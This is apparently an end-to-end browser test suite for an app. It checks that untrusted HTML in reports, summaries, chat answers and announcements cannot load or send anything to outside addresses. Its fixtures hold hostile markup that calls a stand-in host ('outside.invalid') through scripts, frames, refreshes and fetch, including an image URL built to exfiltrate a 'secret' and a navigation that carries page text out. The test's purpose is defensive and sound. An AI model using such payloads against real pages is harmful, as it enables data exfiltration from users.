import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { afterEach, beforeAll, beforeEach, describe, expect, it, onTestFinished } from 'vitest';
import { chatCloudAt } from '../../peers/cloud/routes/chat';
import { asDemoUser } from './support/demo_user';
import { onePagerDocument } from './support/detail_page';
import { isSeen, phoneAndWideViewports, routeNames, tapSeen } from './support/on_screen';
import { askFromTeamMeetingSettled } from './support/recording_chat';
import { stackAndBrowser } from './support/suite';

/** An address outside the stack; every request for it is caught and refused. */
const outside = 'http://outside.invalid';

/**
 * A report reaching out every way markup can: a refresh, a stylesheet, scripts, a picture, a
 * frame, a link and a form. Its own script marks that it ran, and marks again later, once a
 * refresh would long have replaced it, and after each tap.
 */
const hostileReport =
  '<!doctype html><html><head>' +
  `<meta http-equiv="refresh" content="0;url=${outside}/refresh">` +
  `<link rel="stylesheet" href="${outside}/style.css"><script src="${outside}/script.js"></script>` +
  '</head><body><h1 id="title">Hostile report</h1>' +
  `<img src="${outside}/picture.png"><iframe src="${outside}/frame"></iframe>` +
  `<p><a id="leave" href="${outside}/link">Leave</a></p><form action="${outside}/form"><button id="send">Send</button></form>` +
  '<script>var t=document.getElementById("title");t.dataset.ran="yes";' +
  `fetch("${outside}/fetch").catch(function(){});new Image().src="${outside}/image";` +
  'addEventListener("load",function(){setTimeout(function(){t.dataset.settled="yes";},500);});' +
  'document.addEventListener("click",function(e){var n=e.target.id;setTimeout(function(){t.dataset.after=n;},300);},true);' +
  '</script></body></html>';

type Suite = ReturnType<typeof stackAndBrowser>;

/**
 * A site outside the stack that keeps the paths asked of it. The guard's route cannot be the
 * witness of a frame's navigation: a sandboxed frame runs in a process of its own, and a
 * navigation it starts before the browser driver has caught up with its document can go out
 * unseen by any route. A server sees every request that reaches it.
 */
async function elsewhere(): Promise<{ origin: string; arrivals: string[] }> {
  const arrivals: string[] = [];
  const server = createServer((request, response) => {
    arrivals.push(request.url ?? '');
    response.writeHead(200, { 'content-type': 'text/html' }).end('<!doctype html><p>Elsewhere</p>');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  onTestFinished(() => new Promise<void>((resolve) => server.close(() => resolve())));
  return { origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, arrivals };
}

/** A page whose requests for any address but the host's, the cloud's and `through` are caught and counted. */
async function guardedPage(suite: Suite, ...through: string[]): Promise<{ page: Page; leaks: string[] }> {
  return guardedPageAt(suite, { width: 390, height: 844 }, ...through);
}

async function guardedPageAt(suite: Suite, viewport: { width: number; height: number }, ...through: string[]): Promise<{ page: Page; leaks: string[] }> {
  const own = new Set([new URL(suite.stack.openUrl).origin, new URL(suite.stack.cloudUrl).origin, ...through]);
  const page = await suite.browser.newPage({ viewport });
  const leaks: string[] = [];
  await page.context().route(
    (url) => !own.has(url.origin),
    (route) => {
      leaks.push(route.request().url());
      return route.abort();
    },
  );
  return { page, leaks };
}

describe('content that reaches for addresses outside the local cloud', () => {
  const suite = stackAndBrowser();
  beforeEach(() => asDemoUser(suite.stack, async () => {}));
  afterEach(() => suite.stack.cloudControl.reset());

  /** Home, the user center, the insights history, and the page of its report insight. */
  async function openInsightReport(page: Page): Promise<void> {
    await page.goto(suite.stack.openUrl);
    await expect.poll(() => routeNames(page)).toEqual(['/home']);
    await tapSeen(page.locator('[data-testid="home-user-center"]'));
    await tapSeen(page.locator('[data-entry="ai_insights"]').first());
    const card = page.getByTestId('ai-insight-card').filter({ hasText: 'Sample report 44' });
    await expect.poll(() => card.count()).toBe(1);
    await tapSeen(card.getByTestId('ai-insight-card-cta'));
    await expect.poll(async () => (await routeNames(page)).at(-1)).toBe('/html-view');
  }

  it('an insight report keeps its pane and its bridge-era script, and nothing it holds reaches outside', async () => {
    const { page, leaks } = await guardedPage(suite);
    suite.stack.cloudControl.respondWith(
      { code: 0, data: { content: hostileReport, format: 'html', version: 1 } },
      { path: '/api/v1/insight/reports/preview' },
    );
    await openInsightReport(page);

    // Its own scripts run: it sits in a wrapper frame of its own, inside the view's frame.
    const report = page.frameLocator('iframe').first().frameLocator('iframe');
    const title = report.locator('#title');
    await expect.poll(() => title.getAttribute('data-ran')).toBe('yes');
    await expect.poll(() => title.getAttribute('data-settled')).toBe('yes');
    for (const target of ['leave', 'send']) {
      await report.locator(`#${target}`).click();
      await expect.poll(() => title.getAttribute('data-after')).toBe(target);
    }
    await expect.poll(() => isSeen(page.locator('.tavlino-route[data-route="/html-view"] iframe'))).toBe(true);
    await expect.poll(() => title.textContent()).toBe('Hostile report');
    expect((await routeNames(page)).at(-1)).toBe('/html-view');
    expect(leaks).toEqual([]);
    await page.close();
  });
  it('an insight report whose script takes its frame elsewhere is held where it is and shown again, its scripts off', async () => {
    const site = await elsewhere();
    const { page, leaks } = await guardedPage(suite, site.origin);
    const leaving =
      '<!doctype html><html><head></head><body><h1 id="title">Leaving report</h1>' +
      '<script>document.getElementById("title").dataset.ran="yes";' +
      'var go=document.createElement("button");go.id="go";go.textContent="Go";document.body.appendChild(go);' +
      `go.addEventListener("click",function(){location.href="${site.origin}/script-navigation";});</script></body></html>`;
    suite.stack.cloudControl.respondWith({ code: 0, data: { content: leaving, format: 'html', version: 1 } }, { path: '/api/v1/insight/reports/preview' });
    await openInsightReport(page);
    // Its script ran; then, sent away, its frame held where it is, the report is the same page without it:
    // nothing marks it, nothing takes it away.
    const shown = async () => {
      const frame = await onePagerDocument(
        await page
          .locator('.tavlino-route[data-route="/html-view"] iframe')
          .first()
          .elementHandle({ timeout: 1_000 })
          .catch(() => null),
      );
      return (
        frame?.evaluate(() => document.getElementById('title')?.dataset.ran ?? (document.getElementById('title') ? 'shown' : null)).catch(() => null) ?? null
      );
    };
    await expect.poll(shown).toBe('yes');
    // It leaves when the test says, so that a loaded machine cannot miss the state before.
    const ran = await onePagerDocument(await page.locator('.tavlino-route[data-route="/html-view"] iframe').first().elementHandle());
    await ran!.click('#go');
    await expect.poll(shown).toBe('shown');
    expect((await routeNames(page)).at(-1)).toBe('/html-view');
    expect(site.arrivals).toEqual([]);
    expect(leaks).toEqual([]);
    await page.close();
  });

  it('a weekly report keeps its pane, runs none of its own scripts, and nothing it holds reaches outside', async () => {
    const site = await elsewhere();
    const { page, leaks } = await guardedPage(suite, site.origin);
    // The refresh and the link lead to a server that sees every request, so a frame leaving is witnessed.
    const report = hostileReport
      .replace(`${outside}/refresh`, `${site.origin}/refresh`)
      .replace(`${outside}/link`, `${site.origin}/link`)
      .replace('</body>', `<svg width="10" height="10"><image href="${outside}/vector.png" width="10" height="10"/></svg></body>`);
    chatCloudAt(suite.stack.cloudUrl).db.prepare('UPDATE weekly_reports SET summary_html = ?').run(report);
    await page.goto(suite.stack.openUrl);
    await expect.poll(() => routeNames(page)).toEqual(['/home']);
    await tapSeen(page.locator('[data-testid="home-user-center"]'));
    await tapSeen(page.locator('[data-entry="weekly_reports"]').first());
    await tapSeen(page.getByTestId('weekly-report-card').first());
    await expect.poll(async () => (await routeNames(page)).at(-1)).toBe('/weekly-report-detail');

    const pane = page.getByTestId('weekly-report-body').getByTestId('one-pager-web-view');
    const frame = pane.frameLocator('iframe');
    const title = frame.locator('#title');
    await expect.poll(() => title.textContent()).toBe('Hostile report');
    for (const target of ['leave', 'send']) await frame.locator(`#${target}`).click();
    // Editing is the view's own scripts at work in the page: they still run there.
    await tapSeen(page.getByTestId('weekly_report_more_icon'));
    await tapSeen(page.getByTestId('weekly-report-menu-edit'));
    await expect.poll(() => frame.locator('body').getAttribute('contenteditable')).toBe('true');

    await expect.poll(() => isSeen(pane.locator('iframe'))).toBe(true);
    await expect.poll(() => title.textContent()).toBe('Hostile report');
    expect(await title.getAttribute('data-ran')).toBeNull();
    expect((await routeNames(page)).at(-1)).toBe('/weekly-report-detail');
    expect(site.arrivals).toEqual([]);
    expect(leaks).toEqual([]);
    await page.close();
  });

  it.each(phoneAndWideViewports)(
    "at $width px a summary's one-pager runs its own scripts, and nothing it holds reaches outside, not even by sending its frame away",
    async (viewport) => {
      const site = await elsewhere();
      const { page, leaks } = await guardedPageAt(suite, viewport, site.origin);
      // Every way out leads to a server that sees each request; the last one is the board's own script
      // sending its frame away with the page's text, once it has settled.
      const board = hostileReport
        .replace(`${outside}/refresh`, `${site.origin}/refresh`)
        .replace(`${outside}/link`, `${site.origin}/link`)
        .replace(
          '</script></body>',
          'var go=document.createElement("button");go.id="go";go.textContent="Go";document.body.appendChild(go);' +
            `go.addEventListener("click",function(){location.href="${site.origin}/script-navigation?"+encodeURIComponent(t.textContent);});</script></body>`,
        );
      chatCloudAt(suite.stack.cloudUrl).db.prepare("UPDATE summaries SET content = ? WHERE label = 'one_pager' AND format = 'html'").run(board);
      await page.goto(suite.stack.openUrl);
      await expect.poll(() => routeNames(page)).toEqual(['/home']);
      await page.locator('[data-testid="recording-row"]', { hasText: 'team meeting' }).click();
      const detail = page.locator('[data-testid="transcription-page"]');
      const tab = detail.locator('[role="tab"]').nth(2);
      await expect.poll(() => tab.textContent()).toBe('One-pager');
      await tapSeen(tab);

      const view = detail.locator('[data-testid="transcription-tab-page-2"] [data-testid="one-pager-web-view"]');
      const title = async () => {
        const frame = await onePagerDocument(
          await view
            .locator('iframe')
            .elementHandle({ timeout: 1_000 })
            .catch(() => null),
        );
        return (
          frame?.evaluate(() => document.getElementById('title')?.dataset.ran ?? (document.getElementById('title') ? 'shown' : null)).catch(() => null) ?? null
        );
      };
      // Its scripts ran; then, once it sends its frame away (when the test says, so that a loaded
      // machine cannot miss the first state), its frame is held where it is and the board is shown
      // again without them.
      await expect.poll(title).toBe('yes');
      // On a loaded machine the board can be given to a fresh frame after the first one ran (the
      // preload's document, then the tab's), so the tap goes to whichever frame shows it now.
      await expect
        .poll(async () => {
          if ((await title()) === 'yes') {
            const ran = await onePagerDocument(await view.locator('iframe').elementHandle());
            await ran?.click('#go', { timeout: 1_000 }).catch(() => undefined);
          }
          return title();
        })
        .toBe('shown');
      const shown = await onePagerDocument(await view.locator('iframe').elementHandle());
      for (const target of ['leave', 'send']) await shown!.click(`#${target}`);
      expect(await shown!.locator('#title').textContent()).toBe('Hostile report');
      expect(await isSeen(view.locator('iframe'))).toBe(true);
      expect((await routeNames(page)).at(-1)).toBe('/transcription');
      expect(site.arrivals).toEqual([]);
      expect(leaks).toEqual([]);
      await page.close();
    },
  );

  it("a stored answer's pictures and links at outside addresses are not fetched when its chat opens again", async () => {
    const { page, leaks } = await guardedPage(suite);
    await askFromTeamMeetingSettled(page, suite.stack.openUrl);
    const answer =
      `Hostile answer <img src="${outside}/answer.png"> <img src="//outside.invalid/relative.png"> ` +
      '<img src="https://outside.invalid/raw-exfil?secret=meeting-key-points">\n\n' +
      `![picture](${outside}/markdown.png) [a link](${outside}/link) <iframe src="${outside}/frame"></iframe>`;
    chatCloudAt(suite.stack.cloudUrl).db.prepare("UPDATE chat_messages SET message = ? WHERE role = 'assistant'").run(answer);

    await page.reload();
    await expect.poll(() => routeNames(page)).toEqual(['/home']);
    await page.locator('[data-testid="recording-row"]', { hasText: 'team meeting' }).click();
    await tapSeen(page.getByTestId('recording-ask-toolbar').getByRole('button', { name: 'Ask about this recording' }));
    const shown = page
      .locator('section[data-route="/ai-chat"]')
      .getByTestId(/^nuvrel-answer-/)
      .filter({ hasText: 'Hostile answer' })
      .last();
    await expect.poll(() => isSeen(shown)).toBe(true);
    await shown.getByText('a link').click();
    expect(await shown.locator('img[src]').count()).toBe(0);
    expect(leaks).toEqual([]);
    await page.close();
  });
});

describe("home's announcement, its text fields as the local cloud holds them", () => {
  const suite = stackAndBrowser({ homeMessages: 'sample' });
  beforeAll(() => asDemoUser(suite.stack, async () => {}));

  it('breaks words longer than the sheet is wide, and its body loads nothing from outside', async () => {
    const word = 'Unbroken'.repeat(24);
    const body = `<p>${word}</p><p><img src="${outside}/announcement.png"> <a href="${outside}/announcement">Leave</a></p>`;
    chatCloudAt(suite.stack.cloudUrl).db.prepare('UPDATE announcements SET title = ?, summary = ?, body = ?').run(word, word, body);
    const { page, leaks } = await guardedPage(suite);
    await page.goto(suite.stack.openUrl);
    const sheet = page.getByTestId('announcement-sheet');
    await expect.poll(() => isSeen(sheet.getByTestId('announcement-sheet-title'))).toBe(true);
    await expect.poll(() => sheet.getByTestId('announcement-sheet-title').textContent()).toBe(word);
    const pastTheEdge = await sheet.evaluate((box) => {
      const edge = box.getBoundingClientRect().right;
      return [...box.querySelectorAll('h2, p')]
        .filter((e) => e.scrollWidth > e.clientWidth + 1 || e.getBoundingClientRect().right > edge + 0.5)
        .map((e) => e.tagName);
    });
    expect(pastTheEdge).toEqual([]);
    expect(await sheet.evaluate((box) => box.scrollWidth <= box.clientWidth)).toBe(true);
    expect(leaks).toEqual([]);
    await page.close();
  });
});
